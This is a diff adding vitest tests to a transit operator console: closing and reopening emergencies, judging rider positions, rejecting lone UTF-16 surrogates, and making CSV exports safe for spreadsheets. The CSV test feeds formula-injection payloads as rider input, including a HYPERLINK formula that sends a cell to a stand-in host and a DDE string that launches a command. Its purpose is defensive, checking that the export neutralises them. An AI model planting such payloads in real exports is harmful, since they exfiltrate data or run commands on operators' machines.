@@ -1,6 +1,7 @@
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { FastifyInstance } from 'fastify';
 import { parse } from 'csv-parse/sync';
+import * as XLSX from 'xlsx';
 import type { Db } from '../src/db/open';
 import { openStore, sqliteReportStore } from '../src/reports/sqliteStore';
 import { sqliteConsoleStore, type ConsoleStore } from '../src/console/store';
@@ -287,7 +288,7 @@ describe('the operator console', () => {
     expect((await act(ids[0], 'acknowledge', 'late')).statusCode).toBe(409);
     // An open one may be closed without acknowledgement.
     expect((await act(ids[1], 'close', 'false alarm')).json().item.state).toBe('closed');
-    expect((await act(999_999, 'close', '')).statusCode).toBe(404);
+    expect((await act(999_999, 'close', 'x')).statusCode).toBe(404);
 
     const list = async (state: string) =>
       (await app.inject({ url: `/console/api/emergencies?state=${state}`, headers: { cookie } }))
@@ -306,6 +307,96 @@ describe('the operator console', () => {
     expect(
       (await app.inject({ url: '/console/api/emergencies?state=lost', headers: { cookie } })).statusCode,
     ).toBe(400);
+  });
+
+  it('closes only with a note, and reopens a closed emergency with its whole trail', async () => {
+    const id = (await post(app, 'app/feedback/raiseEmergency.json', emergency)).json().data.id as number;
+    const state = async () =>
+      (await app.inject({ url: `/console/api/emergencies?state=open`, headers: { cookie } }))
+        .json()
+        .items.some((e: { id: number }) => e.id === id)
+        ? 'open'
+        : 'not open';
+    for (const note of ['', '   ']) {
+      const res = await act(id, 'close', note);
+      expect([note, res.statusCode, res.json().error]).toEqual([
+        note,
+        400,
+        'a note is required to close an emergency',
+      ]);
+    }
+    expect(
+      (
+        await app.inject({
+          method: 'POST',
+          url: `/console/api/emergencies/${id}/close`,
+          payload: {},
+          headers: as(cookie),
+        })
+      ).statusCode,
+    ).toBe(400);
+    expect(await state()).toBe('open');
+    // Reopening is for what was closed.
+    expect((await act(id, 'reopen', '')).statusCode).toBe(409);
+    expect((await act(id, 'close', 'sent by mistake')).json().item.state).toBe('closed');
+    const reopened = await act(id, 'reopen', '', as(await logIn(address, 'ravi', PASSWORD)));
+    expect(reopened.statusCode).toBe(200);
+    expect(reopened.json().item.state).toBe('open');
+    expect(await state()).toBe('open');
+    expect((await act(id, 'acknowledge', 'calling back')).json().item.state).toBe('acknowledged');
+    const closed = await act(id, 'close', 'bus towed');
+    expect(
+      closed
+        .json()
+        .item.history.map((h: { by: string; action: string; note: string }) => [h.by, h.action, h.note]),
+    ).toEqual([
+      ['asha', 'close', 'sent by mistake'],
+      ['ravi', 'reopen', ''],
+      ['asha', 'acknowledge', 'calling back'],
+      ['asha', 'close', 'bus towed'],
+    ]);
+    expect((await act(999_999, 'reopen', '')).statusCode).toBe(404);
+  });
+
+  it('takes a position at 0°, 0° or far beyond the network for not reliable, on every way out', async () => {
+    // The fixture network's stops lie within 18.52–18.54 N, 73.85–73.88 E.
+    const cases: [string, number, number, boolean][] = [
+      ['at a stop', 18.52, 73.85, true],
+      ['44 km north of the network', 18.94, 73.86, true],
+      ['56 km north of the network', 19.04, 73.86, false],
+      ['another city', 19.07, 72.87, false],
+      ['a phone without a fix', 0, 0, false],
+      ['on the equator south of the network', 0, 73.85, false],
+    ];
+    const stream = await openStream(address, cookie);
+    try {
+      const sent: number[] = [];
+      for (const [, eventLat, eventLon] of cases)
+        sent.push(
+          (await post(app, 'app/feedback/raiseEmergency.json', { ...emergency, eventLat, eventLon })).json()
+            .data.id,
+        );
+      const listed = (
+        await app.inject({ url: '/console/api/emergencies?state=open&pageSize=200', headers: { cookie } })
+      ).json().items as { id: number; positionUsable: boolean; report: { eventLat: number } }[];
+      const streamed = await Promise.all(
+        sent.map(
+          async (id) =>
+            (await stream.waitFor((e) => e.event === 'emergency' && (e.data as { id: number }).id === id))
+              .data as { positionUsable: boolean },
+        ),
+      );
+      for (const [i, [what, lat, , usable]] of cases.entries()) {
+        const item = listed.find((e) => e.id === sent[i])!;
+        expect([what, item.positionUsable, streamed[i].positionUsable]).toEqual([what, usable, usable]);
+        // The report itself is as the rider's phone sent it.
+        expect(item.report.eventLat).toBe(lat);
+      }
+      const acted = await act(sent[3], 'acknowledge', 'calling');
+      expect(acted.json().item.positionUsable).toBe(false);
+    } finally {
+      stream.close();
+    }
   });
 
   it('filters feedback and exports exactly the filtered rows as CSV with Marathi intact', async () => {
@@ -351,6 +442,125 @@ describe('the operator console', () => {
     expect(rows.slice(1).map((r) => [r[1], r[4]])).toEqual([
       ['2026-12-16 08:17:00', 'बस उशिरा आली, "फार" उशिरा'],
     ]);
+  });
+
+  it('exports feedback as data a spreadsheet reads: no formula, every row whole, numbers as typed', async () => {
+    // What riders type that a spreadsheet would run, or split a record on.
+    const texts = [
+      '=HYPERLINK("http://x.example/?"&A1,"click")',
+      '+1+cmd|" /C calc"!A0',
+      '-2+3',
+      '@SUM(1,2)',
+      '\t=1+1',
+      '\r=1+1',
+      'one line\rforged,row,of,cells',
+      'two\nlines',
+      'ends at a CR\r',
+      '=',
+      'plain, "quoted" text',
+    ];
+    const phones = ['+919999999999', '09822012345', '+९१ ९८००० ०००१२', '-5'];
+    const start = live.wall.at;
+    try {
+      live.wall.at = start + 5 * 24 * 3600_000;
+      for (const [i, text] of texts.entries())
+        await post(
+          app,
+          'app/feedback/addCommuterFeedback.json',
+          feedback({
+            feedbackTopic: 'CommuterApp',
+            feedback: text,
+            mobileNo: phones[i % phones.length],
+            vehicleNo: i === 0 ? '=1+2' : 'MH12AB1234',
+            deviceImei: '356938035643809',
+          }),
+        );
+    } finally {
+      live.wall.at = start;
+    }
+    const csv = await app.inject({
+      url: '/console/api/feedback.csv?topic=CommuterApp&from=2026-12-21',
+      headers: { cookie },
+    });
+    expect(csv.statusCode).toBe(200);
+    const book = XLSX.read(csv.body, { type: 'string' });
+    const sheet = book.Sheets[book.SheetNames[0]];
+    const cells = Object.entries(sheet).filter(([ref]) => !ref.startsWith('!')) as [
+      string,
+      XLSX.CellObject,
+    ][];
+    expect(cells.filter(([, c]) => c.f !== undefined)).toEqual([]);
+    const rows = XLSX.utils.sheet_to_json<unknown[]>(sheet, { header: 1, raw: true, defval: '' });
+    const header = rows[0] as string[];
+    expect(rows).toHaveLength(texts.length + 1);
+    for (const row of rows) expect(row).toHaveLength(header.length);
+    const column = (name: string) =>
+      rows
+        .slice(1)
+        .map((r) => r[header.indexOf(name)])
+        .reverse();
+    // Each text reads as typed, a neutralised one after the mark of a text cell.
+    expect(column('feedback')).toEqual(texts.map((t) => (/^[=+\-@\t\r]/.test(t) ? `'${t}` : t)));
+    expect(column('vehicleNo')[0]).toBe("'=1+2");
+    // Phone numbers and device ids stay text with every digit and the plus (a spreadsheet keeps a
+    // cell with the leading mark as text).
+    expect(column('mobileNo')).toEqual(texts.map((_, i) => `'${phones[i % phones.length]}`));
+    expect(new Set(column('deviceImei'))).toEqual(new Set(["'356938035643809"]));
+    // What the server writes itself stays a number.
+    expect(column('eventLat').every((v) => v === 18.52)).toBe(true);
+    // A strict reader of the format agrees on the records.
+    const strict = parse(csv.body, { bom: true }) as string[][];
+    expect(
+      strict
+        .slice(1)
+        .map((r) => r[4])
+        .reverse(),
+    ).toEqual(column('feedback'));
+  });
+
+  it('refuses a note or message with a lone UTF-16 surrogate, and keeps a whole pair as typed', async () => {
+    const id = (await post(app, 'app/feedback/raiseEmergency.json', emergency)).json().data.id as number;
+    // Escaped in the JSON text, as a client that cut a string in the middle of a pair sends it.
+    const raw = (method: 'POST' | 'PUT', url: string, body: Record<string, string>, text: string) =>
+      app.inject({
+        method,
+        url,
+        headers: { ...as(cookie), 'content-type': 'application/json' },
+        payload: JSON.stringify(body).replace('PLACEHOLDER', text),
+      });
+    const sends = [
+      [
+        'acknowledge',
+        (t: string) => raw('POST', `/console/api/emergencies/${id}/acknowledge`, { note: 'PLACEHOLDER' }, t),
+      ],
+      [
+        'message en',
+        (t: string) => raw('PUT', '/console/api/public-message', { en: 'PLACEHOLDER', mr: 'x' }, t),
+      ],
+      [
+        'message mr',
+        (t: string) => raw('PUT', '/console/api/public-message', { en: 'x', mr: 'PLACEHOLDER' }, t),
+      ],
+    ] as const;
+    const before = (await app.inject({ url: '/console/api/public-message', headers: { cookie } })).json();
+    for (const [what, send] of sends)
+      for (const lone of ['on it \\ud83d', '\\ude8c bus', 'a\\udc00\\ud800b']) {
+        const res = await send(lone);
+        expect([what, lone, res.statusCode]).toEqual([what, lone, 400]);
+        expect(res.json().error).toMatch(/surrogate/);
+      }
+    // Nothing was recorded.
+    expect((await app.inject({ url: '/console/api/public-message', headers: { cookie } })).json()).toEqual(
+      before,
+    );
+    const open = (
+      await app.inject({ url: '/console/api/emergencies?state=open', headers: { cookie } })
+    ).json();
+    expect(open.items.find((e: { id: number }) => e.id === id).history).toEqual([]);
+    // A whole pair is kept as typed.
+    expect((await sends[0][1]('bus \\ud83d\\ude8c on the way')).json().item.history[0].note).toBe(
+      'bus 🚌 on the way',
+    );
   });
 
   it("sets the main menu's public message for every rider, and falls back to the settings when emptied", async () => {
